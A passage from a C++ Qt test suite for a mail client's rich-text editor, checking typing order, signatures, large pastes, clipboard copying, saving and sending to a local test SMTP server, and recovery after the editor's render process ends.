    Click(C().sbt[6]); // Bold
    QTest::keyClicks(EditorInput(), QStringLiteral("fett"));
    busy();
    ASSERT_NO_FATAL_FAILURE(Paste(true));
    QTest::keyClicks(EditorInput(), QStringLiteral("Drei"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u"Drei"); }));
    EXPECT_EQ(Testing::RenderedText(Editor()), QStringLiteral("Eins fettZwei Drei"));
    EXPECT_TRUE(Testing::DocumentHtml(Editor()).contains(QStringLiteral("<b>fett")))
        << Testing::DocumentHtml(Editor()).toStdString();
}

// Keys typed while the page has not yet taken an edit wait for it; a menu's key (Alt+E) is the
// window's and opens the menu at once.
TEST_F(EditorWindowTest, AMenuOpensByItsKeyWhileTypingWaitsForThePage) {
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("Eins "));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"Eins "; }));
    StoppedPage stopped(Editor().View()->page()->renderProcessPid());
    ASSERT_TRUE(stopped.Stopped());
    Click(C().sbt[6]); // Bold, which the stopped page does not answer
    QTest::keyClicks(EditorInput(), QStringLiteral("fett"));
    QTest::keyClick(EditorInput(), Qt::Key_E, Qt::AltModifier);
    QMenu* edit = main->Menus().Menu(QStringLiteral("mene"));
    EXPECT_TRUE(QTest::qWaitFor([edit] { return edit->isVisible(); }, 10000));
    QTest::keyClick(edit, Qt::Key_Escape);
    stopped.Resume();
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"Eins fett"; }))
        << Testing::RenderedText(Editor()).toStdString();
    EXPECT_TRUE(Testing::DocumentHtml(Editor()).contains(QStringLiteral("<b>fett")))
        << Testing::DocumentHtml(Editor()).toStdString();
}

// The same while the page still takes in the switch to rich: keys and commands wait for it and
// then land in the order given.
TEST_F(EditorWindowTest, KeysAndCommandsGivenWhileTheRichBodyLoadsLandInTheirOrder) {
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("Eins "));
    Click(C().sbt[6]); // Bold
    QTest::keyClicks(EditorInput(), QStringLiteral("fett"));
    Click(C().sbt[6]);
    QTest::keyClicks(EditorInput(), QStringLiteral(" normal"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u"normal"); }));
    EXPECT_EQ(Testing::RenderedText(Editor()), QStringLiteral("Eins fett normal"));
    EXPECT_TRUE(Testing::DocumentHtml(Editor()).contains(QStringLiteral("<b>fett</b>")))
        << Testing::DocumentHtml(Editor()).toStdString();
}

TEST_F(EditorWindowTest, ANewRichBodyHoldsOnlyWhatIsTyped) {
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("Hello"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u"Hello"); }));
    const QString html = Testing::DocumentHtml(Editor());
    EXPECT_FALSE(html.contains(QStringLiteral("&nbsp;"))) << html.toStdString();
    EXPECT_EQ(Testing::RenderedText(Editor()), QStringLiteral("Hello"));
}

// A new message with the default signature, switched to rich or made rich by File > New: what is
// typed first stands on a line of its own at the start, with an empty line between it and the
// signature.
TEST_F(EditorWindowTest, TypingAfterTheSwitchToRichStartsAboveTheSignature) {
    enum class Way {
        SwitchAtStart,  // the message of the start, switched to rich
        SwitchAfterNew, // a plain File > New, switched to rich
        RichNew,        // File > New whose body starts rich
    };
    const struct {
        const char* Name;
        QByteArray Signature;
        Way How;
        const char* Linked = nullptr; // the file the list line links, else the own content file
    } cases[] = {
        {"signature on the first line", "Mit Grüßen\r\nAnna", Way::SwitchAtStart},
        {"empty line above, at start", "\r\nMit Grüßen\r\nAnna", Way::SwitchAtStart},
        {"empty line above, after New", "\r\nMit Grüßen\r\nAnna", Way::SwitchAfterNew},
        {"two empty lines above", "\r\n\r\nMit Grüßen\r\nAnna", Way::SwitchAfterNew},
        {"rich New, signature on the first line", "Mit Grüßen\r\nAnna", Way::RichNew},
        {"rich New, empty line above", "\r\nMit Grüßen\r\nAnna", Way::RichNew},
        {"rich New, HTML signature", "<p>Mit Grüßen<br>Anna</p>", Way::RichNew, "sig.htm"},
    };
    Option(QStringLiteral("Signature"), QStringLiteral("Default"), QStringLiteral("Short"));
    Option(QStringLiteral("Signature"), QStringLiteral("AutoAdd"), QStringLiteral("True"));
    const auto& paths = Mailcore::DataFolders::Paths();
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Name);
        Option(QStringLiteral("Other"), QStringLiteral("Format"),
               c.How == Way::RichNew ? QStringLiteral("Rich") : QStringLiteral("Plain"));
        const QString own = paths.psSignsPath + QStringLiteral("/sign_Short.dll");
        const QString linked = paths.psSignsPath + u'/' + QLatin1String(c.Linked);
        QFile::remove(own);
        const QByteArray line =
            "Short" + (c.Linked ? "\t" + linked.toUtf8() : QByteArray()) + "\r\n";
        for (const auto& [path, content] :
             {std::pair<QString, QByteArray>{c.Linked ? linked : own, Bom + c.Signature},
              std::pair<QString, QByteArray>{paths.psSignsFile, line}}) {
            QFile file(path);
            ASSERT_TRUE(file.open(QIODevice::WriteOnly));
            ASSERT_EQ(file.write(content), content.size());
        }
        Start();
        if (c.How != Way::SwitchAtStart)
            Keys(Qt::Key_N, Qt::ControlModifier);
        if (c.How != Way::RichNew) {
            ASSERT_EQ(C().utbContent->Text(),
                      Tavrel::DefaultSignature::BelowTyping(QString::fromUtf8(c.Signature)));
            Click(C().opt[8]);
        }
        // Typed at once, where the keyboard is, as a user types right after the switch.
        QWidget* typing = QApplication::focusWidget();
        ASSERT_TRUE(typing && Editor().View()->isAncestorOf(typing));
        QTest::keyClicks(typing, QStringLiteral("Anfang"));
        const QString rendered = QStringLiteral("Anfang\r\n\r\nMit Grüßen\r\nAnna");
        EXPECT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == rendered; }))
            << Testing::RenderedText(Editor()).toStdString() << "\n"
            << Testing::DocumentHtml(Editor()).toStdString();
        main.reset();
    }
}

// Keys typed into the rich body reach the page on their own way: a Save or F5 given right
// after them saves and sends them, when they waited for the page to take in the switch to rich
// and when the page was busy as they were typed.
TEST_F(EditorWindowTest, SaveAndSendRightAfterTypingIntoANewRichBodyTakeTheTyping) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    Option(QStringLiteral("Other"), QStringLiteral("Format"), QStringLiteral("Plain"));
    Start();
    Type(C().utbSubject, QStringLiteral("Quick"));
    Click(C().txt[0]);
    QTest::keyClicks(C().txt[0], QStringLiteral("ann@example.org"));
    const struct {
        bool BySend;
        bool Busy;
        const char* Word;
    } cases[] = {{false, false, "Eins"}, {true, false, "Zwei"}, {false, true, "Drei"}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Word);
        if (C().opt[8]->isChecked())
            Click(C().opt[9]); // plain again, to switch anew
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ViewSwitching(); }, 60000));
        Click(C().opt[8]);
        if (c.Busy) {
            TypeInEditor(QString());
            ASSERT_TRUE(Reaches([&] { return !Testing::DocumentHtml(Editor()).isEmpty(); }));
            Editor().View()->page()->runJavaScript(
                QStringLiteral("var until = Date.now() + 2000; while (Date.now() < until) {} true"),
                QWebEngineScript::ApplicationWorld);
        }
        // Into the body at once, while the page still takes in the switch or is busy.
        const QString word = QString::fromLatin1(c.Word);
        TypeInEditor(word);
        names = {QStringLiteral("Quick")};
        overwrite = {MessageBoxSeam::Answer::Yes};
        if (c.BySend) {
            boxes.clear();
            const qsizetype sent = server.messages().size();
            Command(Qt::Key_F5);
            ASSERT_TRUE(
                QTest::qWaitFor([&] { return !boxes.isEmpty() && !main->SendRunning(); }, 120000));
            EXPECT_EQ(boxes, QStringList{"SENT_SUCC"});
            ASSERT_EQ(server.messages().size(), sent + 1);
            EXPECT_TRUE(DeliveredHtml(server.messages().last()).contains(word));
        } else {
            Command(Qt::Key_S, Qt::ControlModifier);
            EXPECT_TRUE(ReadAll(TemplateFile("content", "Quick")).contains(word.toUtf8()))
                << ReadAll(TemplateFile("content", "Quick")).toStdString() << '\n'
                << boxes.join(u',').toStdString() << '\n'
                << Testing::DocumentHtml(Editor()).toStdString();
        }
    }
}

// A megabyte of text pasted into the rich body by Ctrl+V and by Edit > Paste while the page is
// busy: the File menu opens by keys meanwhile; the body is saved, opened again and sent whole.
TEST_F(EditorWindowTest, AMegabytePasteIsTakenInStrideSavedAndSentWhole) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    Start();
    Click(C().opt[8]);
    Type(C().utbSubject, QStringLiteral("Large"));
    Click(C().txt[0]);
    QTest::keyClicks(C().txt[0], QStringLiteral("ann@example.org"));
    QString text;
    for (int line = 0; text.size() < 1024 * 1024; ++line)
        text += QStringLiteral("line %1 of the pasted text, words to fill it out\n").arg(line);
    QGuiApplication::clipboard()->setText(text);
    TypeInEditor(QString());
    ASSERT_TRUE(Reaches([&] { return !Testing::DocumentHtml(Editor()).isEmpty(); }));

    // The page works on a script of its own for a while: every paste waits its turn there.
    bool pageFree = false;
    Editor().View()->page()->runJavaScript(
        QStringLiteral("var until = Date.now() + 10000; while (Date.now() < until) {} true"),
        QWebEngineScript::ApplicationWorld, [&pageFree](const QVariant&) { pageFree = true; });
    EditorKey(Qt::Key_V, Qt::ControlModifier);
    Keys(Qt::Key_E, Qt::AltModifier);
    QMenu* edit = main->Menus().Menu(QStringLiteral("mene"));
    ASSERT_TRUE(QTest::qWaitFor([edit] { return edit->isVisible(); }, 10000));
    QTest::keyClick(edit, Qt::Key_P);
    Keys(Qt::Key_F, Qt::AltModifier);
    QMenu* file = main->Menus().Menu(QStringLiteral("menf"));
    ASSERT_TRUE(QTest::qWaitFor([file] { return file->isVisible(); }, 10000));
    EXPECT_FALSE(pageFree) << "the menu waited for the page";
    QTest::keyClick(file, Qt::Key_Escape);
    ASSERT_TRUE(QTest::qWaitFor([&pageFree] { return pageFree; }, 60000));
    main->activateWindow(); // the menus took the focus
    ASSERT_TRUE(QTest::qWaitForWindowActive(main.get()));

    const QString twice = QString(text + text).replace(u'\n', QStringLiteral("\r\n"));
    // Two megabytes taken in on a busy machine may take minutes: the wait ends once both
    // pastes' last lines show, and only a page that never shows them fails it.
    const QString lastLine = twice.chopped(2).section(QStringLiteral("\r\n"), -1);
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return Testing::RenderedText(Editor()).count(lastLine) == 2; }, 600000));
    EXPECT_EQ(Testing::RenderedText(Editor()), twice.chopped(2));
    names = {QStringLiteral("Large")};
    Command(Qt::Key_S, Qt::ControlModifier);
    ASSERT_FALSE(main->pblnChanged()) << main->Panel(1)->text().toStdString();
    Editor().SetDocumentHtml(QString()); // what is opened comes from the file
    OpenFirstTemplate();
    ASSERT_TRUE(C().opt[8]->isChecked());
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == twice.chopped(2); }));

    Command(Qt::Key_F5);
    ASSERT_TRUE(QTest::qWaitFor([&] { return !main->SendRunning(); }, 120000));
    EXPECT_EQ(boxes, QStringList{"SENT_SUCC"});
    const QList<Peers::ReceivedMail> mails = server.messages();
    ASSERT_EQ(mails.size(), 1);
    QString html;
    for (const QJsonObject& part :
         Peers::MimeReader::parts(Peers::MimeReader::readBytes(mails[0].data)))
        if (part[u"content_type"].toString() == u"text/html")
            html = part[u"text"].toString();
    EXPECT_EQ(Testing::TextOf(Editor(), html), twice.chopped(2));
}

namespace {

// A rich template body of about ten megabytes (or bytes) in numbered paragraphs; count gets
// their number.
QString NumberedParagraphs(int& count, qsizetype bytes = 10 * 1024 * 1024) {
    QStringList paragraphs;
    qsizetype size = 0;
    for (count = 0; size < bytes;) {
        paragraphs << QStringLiteral("<p>Absatz %1: ein Absatz der großen Vorlage, mit Wörtern, "
                                     "die ihn füllen.</p>")
                          .arg(++count);
        size += paragraphs.last().size() + 1;
    }
    return QStringLiteral("<html><head></head><body>\n") + paragraphs.join(u'\n') +
           QStringLiteral("\n</body></html>");
}

// How many paragraphs 1, 2, 3, ... the HTML holds in order from the first; -1 if any number is
// missing, repeated or out of place.
int ParagraphsInOrder(const QString& html) {
    static const QRegularExpression numbered(QStringLiteral("Absatz (\\d+):"));
    int seen = 0;
    for (QRegularExpressionMatchIterator it = numbered.globalMatch(html); it.hasNext();)
        if (it.next().captured(1).toInt() != ++seen)
            return -1;
    return seen;
}

// Watches the window from its command on while it waits for the body: a wait still going after
// the event loop turned well past the half second the window gives the page must have been told
// in the status line.
class BodyWaitWatch {
public:
    explicit BodyWaitWatch(frmPubMain& main) : main_(main) {
        clock_.start();
        QObject::connect(&tick_, &QTimer::timeout, [this] { Look(); });
        tick_.start(50);
    }
    bool Waited() const { return waited_; }
    bool ToldEveryWait() const { return !untold_; }

private:
    void Look() {
        if (!main_.ReadingBody() || clock_.elapsed() < 600)
            return;
        // The second look past the mark runs after the window's own half-second timer.
        if (++looksPastMark_ < 2)
            return;
        waited_ = true;
        if (!main_.Panel(1)->text().contains(QLatin1String("The editor is busy")))
            untold_ = true;
    }

    frmPubMain& main_;
    QElapsedTimer clock_;
    QTimer tick_;
    int looksPastMark_ = 0;
    bool waited_ = false;
    bool untold_ = false;
};

} // namespace

// A ten-megabyte rich template opened, then F5 and Ctrl+S at once, while the page still takes
// it in: the mail holds every paragraph and the box says it went, or a box says why nothing
// went and nothing did; the same for the saved file, which is left as it was when not saved.
// A wait for the page is told in the status line.
TEST_F(EditorWindowTest, ATenMegabyteTemplateGoesOutAndIsSavedWholeRightAfterItOpens) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    int count = 0;
    WriteTemplate(QStringLiteral("Big"), NumberedParagraphs(count), false,
                  QStringLiteral("me@example.org"));
    ASSERT_FALSE(HasFatalFailure());
    Start();
    constexpr int kLongMs = 600000; // ten megabytes through a renderer at a load of 50

    OpenFirstTemplate();
    ASSERT_TRUE(C().opt[8]->isChecked());
    boxes.clear();
    Keys(Qt::Key_F5);
    {
        BodyWaitWatch watch(*main);
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ReadingBody(); }, kLongMs));
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->SendRunning(); }, kLongMs));
        EXPECT_TRUE(watch.ToldEveryWait());
        std::cout << "F5: " << (watch.Waited() ? "waited for the page" : "no wait") << ", boxes "
                  << boxes.join(u',').toStdString() << '\n';
    }
    // A page that ended and came back with the template: the command took the body it holds.
    boxes.removeIf([](const QString& box) { return box.startsWith(u"EDITOR_RENEWED"); });
    const QList<Peers::ReceivedMail> mails = server.messages();
    if (boxes.contains(QStringLiteral("SENT_SUCC"))) {
        EXPECT_EQ(boxes, QStringList{"SENT_SUCC"});
        ASSERT_EQ(mails.size(), 1);
        EXPECT_EQ(ParagraphsInOrder(DeliveredHtml(mails[0])), count);
    } else {
        // A page that kept ending, or one that did not answer in time.
        EXPECT_TRUE(boxes == QStringList{"EDITOR_GONE nothing was sent."} ||
                    boxes == QStringList{"The editor did not answer: nothing was sent."})
            << boxes.join(u',').toStdString();
        EXPECT_TRUE(mails.isEmpty());
    }

    OpenFirstTemplate();
    const QString content = TemplateFile("content", "Big");
    const QByteArray stored = ReadAll(content);
    ASSERT_EQ(ParagraphsInOrder(QString::fromUtf8(stored)), count);
    boxes.clear();
    names = {QStringLiteral("Big")};
    Keys(Qt::Key_S, Qt::ControlModifier);
    {
        BodyWaitWatch watch(*main);
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ReadingBody(); }, kLongMs));
        EXPECT_TRUE(watch.ToldEveryWait());
        std::cout << "Ctrl+S: " << (watch.Waited() ? "waited for the page" : "no wait")
                  << ", boxes " << boxes.join(u',').toStdString() << '\n';
    }
    // A page that ended and came back with the template: the command took the body it holds.
    boxes.removeIf([](const QString& box) { return box.startsWith(u"EDITOR_RENEWED"); });
    if (boxes.isEmpty()) {
        EXPECT_FALSE(main->pblnChanged());
        EXPECT_EQ(ParagraphsInOrder(QString::fromUtf8(ReadAll(content))), count);
    } else {
        EXPECT_TRUE(boxes == QStringList{"EDITOR_GONE the template was not saved."} ||
                    boxes == QStringList{"The editor did not answer: the template was not saved."})
            << boxes.join(u',').toStdString();
        EXPECT_EQ(ReadAll(content), stored);
    }
}

// Select All and Copy in a large rich template, by their keys at once, by the Edit menu and by
// Ctrl+A and the toolbar's Copy: the clipboard holds the body's whole text, and its HTML every
// paragraph in order, and no box says anything failed. On X another program reads both back.
TEST_F(EditorWindowTest, CopyPutsTheWholeLargeBodyOnTheClipboard) {
    enum class Way { Keys, Menu, ToolBar };
    struct CopyCase {
        const char* Name;
        qsizetype Bytes;
    };
    const CopyCase cases[] = {
        {"0.3 MiB", 300 * 1024}, {"1 MiB", 1024 * 1024}, {"10 MiB", 10 * 1024 * 1024}};
    const Testing::TableShard shard = Testing::TableShard::FromEnvironment();
    for (int at = 0; at < int(std::size(cases)); ++at) {
        if (!shard.Takes(at))
            continue;
        SCOPED_TRACE(cases[at].Name);
        main.reset();
        QDir(Mailcore::DataFolders::Paths().DataFolder).removeRecursively();
        ASSERT_TRUE(Mailcore::DataFolders::InitDataFolders());
        int count = 0;
        WriteTemplate(QStringLiteral("Copy"), NumberedParagraphs(count, cases[at].Bytes));
        ASSERT_FALSE(HasFatalFailure());
        Start();
        OpenFirstTemplate();
        ASSERT_TRUE(C().opt[8]->isChecked());
        const QString last = QStringLiteral("Absatz %1:").arg(count);
        ASSERT_TRUE(QTest::qWaitFor(
            [&] {
                return InPage(
                           QStringLiteral("document.body.textContent.indexOf('%1') >= 0").arg(last))
                    .toBool();
            },
            600000));
        const QString text = InPage(QStringLiteral("document.body.innerText")).toString();
        ASSERT_EQ(ParagraphsInOrder(text), count);
        for (const Way way : {Way::Keys, Way::Menu, Way::ToolBar}) {
            SCOPED_TRACE(int(way));
            QGuiApplication::clipboard()->clear();
            boxes.clear();
            TypeInEditor(QString());
            switch (way) {
            case Way::Keys:
                EditorKey(Qt::Key_A, Qt::ControlModifier);
                EditorKey(Qt::Key_C, Qt::ControlModifier);
                break;
            case Way::Menu:
                ASSERT_NO_FATAL_FAILURE(Choose("mene", "menea", false));
                ASSERT_NO_FATAL_FAILURE(Choose("mene", "menec", false));
                break;
            case Way::ToolBar:
                EditorKey(Qt::Key_A, Qt::ControlModifier);
                Click(main->ToolBar().Bar()->widgetForAction(ToolButton("Copy")));
                break;
            }
            const QClipboard& clipboard = *QGuiApplication::clipboard();
            ASSERT_TRUE(QTest::qWaitFor(
                [&] { return !boxes.isEmpty() || clipboard.text().contains(last); }, 600000))
                << "the clipboard holds " << clipboard.text().size() << " characters";
            EXPECT_EQ(boxes, QStringList{});
            EXPECT_EQ(clipboard.text(), text);
            EXPECT_EQ(ParagraphsInOrder(clipboard.mimeData()->html()), count);
            if (!OnX())
                continue;
            const std::optional<QByteArray> plain =
                Testing::ReadByAnotherProgram(QStringLiteral("UTF8_STRING"), 600000);
            ASSERT_TRUE(plain) << "xclip read no text";
            EXPECT_TRUE(QString::fromUtf8(*plain) == text)
                << "xclip read " << plain->size() << " bytes";
            const std::optional<QByteArray> html =
                Testing::ReadByAnotherProgram(QStringLiteral("text/html"), 600000);
            ASSERT_TRUE(html) << "xclip read no HTML";
            EXPECT_EQ(ParagraphsInOrder(QString::fromUtf8(*html)), count);
        }
    }
}

// The render process ends under a rich template while the user types on, the real box telling
// of it: the words typed while the box shows are the body's, not the box's, and after the box's
// OK the keys go on into the body at the caret without a click, whatever the body's size.
TEST_F(EditorWindowTest, AfterARenewalTheKeysGoOnAtTheCaret) {
    struct RenewCase {
        const char* Name;
        qsizetype Bytes;
    };
    const RenewCase cases[] = {
        {"16 KB", 16 * 1024}, {"1 MiB", 1024 * 1024}, {"10 MiB", 10 * 1024 * 1024}};
    constexpr int kLongMs = 600000; // ten megabytes through a renderer at a load of 50
    const Testing::TableShard shard = Testing::TableShard::FromEnvironment();
    for (int at = 0; at < int(std::size(cases)); ++at) {
        if (!shard.Takes(at))
            continue;
        SCOPED_TRACE(cases[at].Name);
        main.reset();
        QDir(Mailcore::DataFolders::Paths().DataFolder).removeRecursively();
        ASSERT_TRUE(Mailcore::DataFolders::InitDataFolders());
        int count = 0;
        WriteTemplate(QStringLiteral("Renew"), NumberedParagraphs(count, cases[at].Bytes));
        ASSERT_FALSE(HasFatalFailure());
        Start();
        OpenFirstTemplate();
        ASSERT_TRUE(C().opt[8]->isChecked());
        const QString last = QStringLiteral("Absatz %1:").arg(count);
        const auto holds = [this](const QString& text) {
            return InPage(QStringLiteral("document.body.textContent.indexOf('%1') >= 0").arg(text))
                .toBool();
        };
        ASSERT_TRUE(QTest::qWaitFor([&] { return holds(last); }, kLongMs));
        const QString account = C().cbb[0]->currentText();

        // The caret at the end of the third paragraph, and a word typed there.
        TypeInEditor(QString());
        const int third =
            InPage(QStringLiteral("document.body.textContent.indexOf('Absatz 4:') - 1")).toInt();
        Testing::SelectText(Editor(), third, third);
        QTest::keyClicks(EditorInput(), QStringLiteral(" eins"));
        ASSERT_TRUE(
            QTest::qWaitFor([&] { return Editor().Copy().Html().contains(u" eins"); }, kLongMs));

        // The real box: words typed while it shows, then Return.
        MessageBoxSeam::SetHandler({});
        const auto answered = qScopeGuard([this] { AnswerBoxes(); });
        bool boxShown = false;
        QTimer poll;
        QObject::connect(&poll, &QTimer::timeout, [&] {
            auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
            if (!box || !box->isVisible())
                return;
            poll.stop();
            boxShown = true;
            QWidget* focus = QApplication::focusWidget();
            QWidget* keys = focus && box->isAncestorOf(focus) ? focus : box;
            QTest::keyClicks(keys, QStringLiteral(" zwei"));
            EXPECT_TRUE(box->isVisible()) << "the typing answered the box";
            QTest::keyClick(keys, Qt::Key_Return);
            if (box->isVisible()) { // the key was not taken: end the test's wait
                ADD_FAILURE() << "Return did not answer the box";
                box->reject();
            }
        });
        poll.start(20);
        QWebEnginePage* page = Editor().View()->page();
        QSignalSpy ended(page, &QWebEnginePage::renderProcessTerminated);
        ASSERT_EQ(::kill(pid_t(page->renderProcessPid()), SIGKILL), 0);
        ASSERT_TRUE(QTest::qWaitFor([&] { return boxShown && !QApplication::activeModalWidget(); },
                                    kLongMs));
        poll.stop();
        ASSERT_NO_FATAL_FAILURE(ActiveAfterSend());
        // Typed at once, where the keyboard is.
        QWidget* typing = QApplication::focusWidget();
        ASSERT_TRUE(typing && (typing == Editor().View() || Editor().View()->isAncestorOf(typing)))
            << (typing ? typing->metaObject()->className() : "nothing has the keyboard");
        QTest::keyClicks(typing, QStringLiteral(" drei"));
        const auto thirdParagraph = [this] {
            return InPage(QStringLiteral("(function () { var p = document.querySelectorAll('p')[2];"
                                         " return p ? p.textContent : ''; })()"))
                .toString();
        };
        EXPECT_TRUE(QTest::qWaitFor(
            [&] { return thirdParagraph().endsWith(u"füllen. eins zwei drei"); }, kLongMs))
            << thirdParagraph().toStdString();
        EXPECT_TRUE(holds(last));
        EXPECT_EQ(
            InPage(QStringLiteral("document.body.textContent.split('zwei').length - 1")).toInt(),
            1);
        EXPECT_EQ(C().cbb[0]->currentText(), account);
    }
}

// Format > Font kept on the font the body shows, the page's own default: the mail names it, so
// the reader sees what the editor showed.
TEST_F(EditorWindowTest, TheFontKeptInTheFontDialogIsNamedInTheMail) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    Start();
    Click(C().opt[8]);
    Type(C().utbSubject, QStringLiteral("Face"));
    Click(C().txt[0]);
    QTest::keyClicks(C().txt[0], QStringLiteral("ann@example.org"));
    TypeInEditor(QStringLiteral("shown word"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"shown word"; }));
    EditorKey(Qt::Key_A, Qt::ControlModifier);
    QString shown;
    Platform::FontDialogSeam::SetHandler([&shown](const QFont& initial, const QString&) {
        shown = initial.family();
        return std::optional<QFont>(initial);
    });
    Keys(Qt::Key_M, Qt::AltModifier);
    QMenu* format = main->Menus().Menu(QStringLiteral("meno"));
    ASSERT_TRUE(QTest::qWaitFor([format] { return format->isVisible(); }, 10000));
    QTest::keyClick(format, Qt::Key_F);
    ASSERT_TRUE(QTest::qWaitFor([&shown] { return !shown.isEmpty(); }, 60000));
    Platform::FontDialogSeam::SetHandler({});
    main->activateWindow(); // the menu took the focus
    ASSERT_TRUE(QTest::qWaitForWindowActive(main.get()));
    Click(C().txt[0]);

    Command(Qt::Key_F5);
    ASSERT_TRUE(QTest::qWaitFor([&] { return !main->SendRunning(); }, 60000));
    const QList<Peers::ReceivedMail> mails = server.messages();
    ASSERT_EQ(mails.size(), 1);
    QString html;
    for (const QJsonObject& part :
         Peers::MimeReader::parts(Peers::MimeReader::readBytes(mails[0].data)))
        if (part[u"content_type"].toString() == u"text/html")
            html = part[u"text"].toString();
    EXPECT_TRUE(html.contains(QStringLiteral("face=\"%1\"").arg(shown))) << html.toStdString();
}

// Ctrl+V and Edit > Paste each paste once, as one step (PasteOnceAsOneStep).
TEST_F(EditorWindowTest, APasteLandsOnceAsOneUndoStep) {
    PasteEachWay(false);
}

// The same with the text copied in another program: it is read off the window's thread.
TEST_F(EditorWindowTest, APasteFromAnotherProgramLandsOnceAsOneUndoStep) {
    if (!OnX())
        GTEST_SKIP() << "another program's clipboard needs an X display";
    PasteEachWay(true);
}

// HTML holding a web style-sheet link with a style element, or script in any of its known
// forms, pastes cleaned (PasteWebPages).
TEST_F(EditorWindowTest, PastedHtmlIsCleanedAndTheEditorLives) {
    PasteWebPages(false);
}

// The same copied in another program.
TEST_F(EditorWindowTest, HtmlPastedFromAnotherProgramIsCleanedAndTheEditorLives) {
    if (!OnX())
        GTEST_SKIP() << "another program's clipboard needs an X display";
    PasteWebPages(true);
}

// Ten megabytes copied in another program cross the clipboard off the window's thread.
TEST_F(EditorWindowTest, ATenMegabytePasteFromAnotherProgramLandsOnce) {
    if (!OnX())
        GTEST_SKIP() << "another program's clipboard needs an X display";
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    PasteOnceAsOneStep({"KeyHuge", Lines(10 * 1024 * 1024), {}, false}, server, true);
}

// Edit > Paste of another program's text given while the new rich body loads lands after the
// keys typed before it.
TEST_F(EditorWindowTest, APasteFromAnotherProgramWhileTheRichBodyLoadsLandsAfterTheKeysBeforeIt) {
    if (!OnX())
        GTEST_SKIP() << "another program's clipboard needs an X display";
    Testing::ForeignClipboard owner(QStringLiteral("Zwei"));
    ASSERT_TRUE(owner.Owns());
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("Eins "));
    ASSERT_NO_FATAL_FAILURE(Paste(true));
    QTest::keyClicks(EditorInput(), QStringLiteral(" Drei"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u"Drei"); }));
    EXPECT_EQ(Testing::RenderedText(Editor()), QStringLiteral("Eins Zwei Drei"));
}

// A clipboard that offers text and hands none over, as X does when the program that copied it
// does not answer in time.
class UnansweredText : public QMimeData {
public:
    QStringList formats() const override { return {QStringLiteral("text/plain")}; }

protected:
    QVariant retrieveData(const QString&, QMetaType) const override { return {}; }
};

// On X the clipboard is another program's, which lists its text and never hands it over.
TEST_F(EditorWindowTest, TextTheClipboardDoesNotHandOverIsToldAndNothingIsPasted) {
    std::optional<Testing::ForeignClipboard> silent;
    if (OnX()) {
        silent.emplace(QStringLiteral("never handed over"), QString(),
                       Testing::ForeignClipboard::Handover::Never);
        ASSERT_TRUE(silent->Owns());
    }
    Start();
    Click(C().opt[8]);
    ASSERT_TRUE(Testing::DocumentOf(Editor()).has_value());
    TypeInEditor(QStringLiteral("Eins "));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).trimmed() == u"Eins"; }));
    QString typed = QStringLiteral("Eins ");
    for (const bool byMenu : {false, true}) {
        SCOPED_TRACE(byMenu ? "Edit > Paste" : "Ctrl+V");
        boxes.clear();
        if (!silent)
            QGuiApplication::clipboard()->setMimeData(new UnansweredText);
        ASSERT_NO_FATAL_FAILURE(Paste(byMenu));
        ASSERT_TRUE(Reaches([&] { return !boxes.isEmpty(); }));
        EXPECT_EQ(boxes, QStringList{QStringLiteral(
                             "The text on the clipboard could not be read: the program that copied "
                             "it did not hand it over in time. Nothing was pasted; please paste "
                             "again.")});
        // Typing goes on where the paste would have gone.
        QTest::keyClicks(EditorInput(), QStringLiteral("x"));
        typed += u'x';
        EXPECT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == typed; }))
            << Testing::RenderedText(Editor()).toStdString();
    }
    if (!silent)
        QGuiApplication::clipboard()->clear();
}

// The same for ten megabytes, one case per CTest entry (TableShard.h): each takes minutes.
TEST_F(EditorWindowTest, ATenMegabytePasteLandsOnceAsOneUndoStep) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    const QString text = Lines(10 * 1024 * 1024);
    const PasteCase cases[] = {{"KeyHuge", text, {}, false}, {"MenuHuge", text, {}, true}};
    const Testing::TableShard shard = Testing::TableShard::FromEnvironment();
    for (int at = 0; at < int(std::size(cases)); ++at) {
        if (!shard.Takes(at))
            continue;
        SCOPED_TRACE(cases[at].Name);
        PasteOnceAsOneStep(cases[at], server);
    }
}

namespace {

// What the user does at once after F5 on a large rich template, while the page still works on
// it.
enum class After { OpenOther, PreviewOther, NewAndAddress, SendAgain, PlainText, Exit, SessionEnd };

struct AfterSendCase {
    const char* Name;
    After after;
    // The answer to the exit's question about the send not begun.
    MessageBoxSeam::Answer exitAnswer = MessageBoxSeam::Answer::No;
};

// Every file of the templates folder and its list, by name.
QMap<QString, QByteArray> TemplateFiles() {
    QMap<QString, QByteArray> files;
